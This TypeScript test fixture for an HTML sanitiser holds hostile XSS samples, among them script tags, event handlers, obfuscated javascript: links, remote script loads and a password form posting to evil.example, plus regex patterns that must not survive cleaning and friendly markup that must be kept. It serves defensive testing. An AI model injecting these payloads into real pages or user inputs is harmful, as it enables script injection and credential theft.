/*
 * Hostile markup that no cleaned rich text may keep, and friendly markup it must keep, shared by
 * the platform's and the app's cleaning tests.
 */

/** [case, hostile HTML]: after cleaning, none of `MUST_NOT_SURVIVE` may match. */
export const HOSTILE_HTML: readonly (readonly [string, string])[] = [
  ['a script element', '<p>hi</p><script>alert(1)</script>'],
  ['a script in capitals', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
  ['an error handler on a picture', '<img src="x.png" onerror="alert(1)">'],
  ['a load handler on the body', '<body onload=alert(1)><p>text</p></body>'],
  ['a mouse handler without quotes', '<p onmouseover=alert(1)>hover</p>'],
  ['a javascript: link', '<a href="javascript:alert(1)">open</a>'],
  ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">open</a>'],
  ['a javascript: link hidden by entities', '<a href="&#106;avascript:alert(1)">open</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">open</a>'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">open</a>'],
  ['an SVG with a handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['an SVG with a script', '<svg><script>alert(1)</script></svg>'],
  ['an iframe', '<iframe src="https://evil.example"></iframe>'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x.swf">'],
  ['a form', '<form action="https://evil.example"><input name="password"></form>'],
  ['a style element', '<style>body{display:none}</style><p>x</p>'],
  ['a fixed overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%">登录</div>'],
  ['a style that loads an address', '<p style="background:url(https://evil.example/t.png)">x</p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a protocol-relative picture', '<img src="//evil.example/x.png">'],
  ['a video with a handler', '<video src="https://ok.example/v.mp4" onplay="alert(1)"></video>'],
  ['a link with a target and a handler', '<a href="https://ok.example" onclick="alert(1)">x</a>'],
]

/**
 * These are matched against the cleaned HTML as plain text, not against a parsed tree, so "data:"
 * or "javascript:" in visible words would count as a survivor too; keep such words out of the
 * friendly samples. The opening bracket in the style pattern separates the style element, which
 * must go, from the style attribute, which may stay with harmless declarations. The handler
 * pattern needs whitespace before "on", as in `<img src="x.png" onerror="alert(1)">`. None of the
 * patterns has the g flag, so one object can be tested repeatedly without carrying a match
 * position over from the previous string.
 */
export const MUST_NOT_SURVIVE: readonly RegExp[] = [
  /<script/i,
  /\son\w+\s*=/i,
  /javascript:/i,
  /vbscript:/i,
  /data:/i,
  /<svg/i,
  /<iframe/i,
  /<object/i,
  /<embed/i,
  /<form/i,
  /<input/i,
  /<style/i,
  /<meta/i,
  /position\s*:/i,
  /url\s*\(/i,
  /src="\/\//i,
]

/** [case, friendly HTML, what must still be in it]. */
export const FRIENDLY_HTML: readonly (readonly [string, string, readonly string[]])[] = [
  [
    'paragraphs and emphasis',
    '<p>降压<strong>按时</strong><em>服药</em></p>',
    ['<p>', '<strong>按时</strong>', '<em>服药</em>'],
  ],
  ['lists', '<ul><li>早睡</li><li>少盐</li></ul>', ['<ul><li>早睡</li><li>少盐</li></ul>']],
  [
    'headings and quotes',
    '<h3>注意</h3><blockquote>遵医嘱</blockquote>',
    ['<h3>注意</h3>', '<blockquote>遵医嘱</blockquote>'],
  ],
  ['a table', '<table><tbody><tr><td>血压</td></tr></tbody></table>', ['<table>', '<td>血压</td>']],
  ['a colour style', '<span style="color:#e33">红色</span>', ['style="color:#e33"', '红色']],
  [
    'an https link',
    '<a href="https://www.example.org/a?b=1">指南</a>',
    ['href="https://www.example.org/a?b=1"', '指南'],
  ],
  [
    'a stored picture',
    '<img src="upload/20260301/0123456789abcdef0123456789abcdef.png" alt="图">',
    ['<img', 'src="upload/20260301/0123456789abcdef0123456789abcdef.png"', 'alt="图"'],
  ],
  [
    'a video with controls',
    '<video src="https://media.example.org/v.mp4" controls></video>',
    ['<video', 'src="https://media.example.org/v.mp4"', 'controls'],
  ],
]
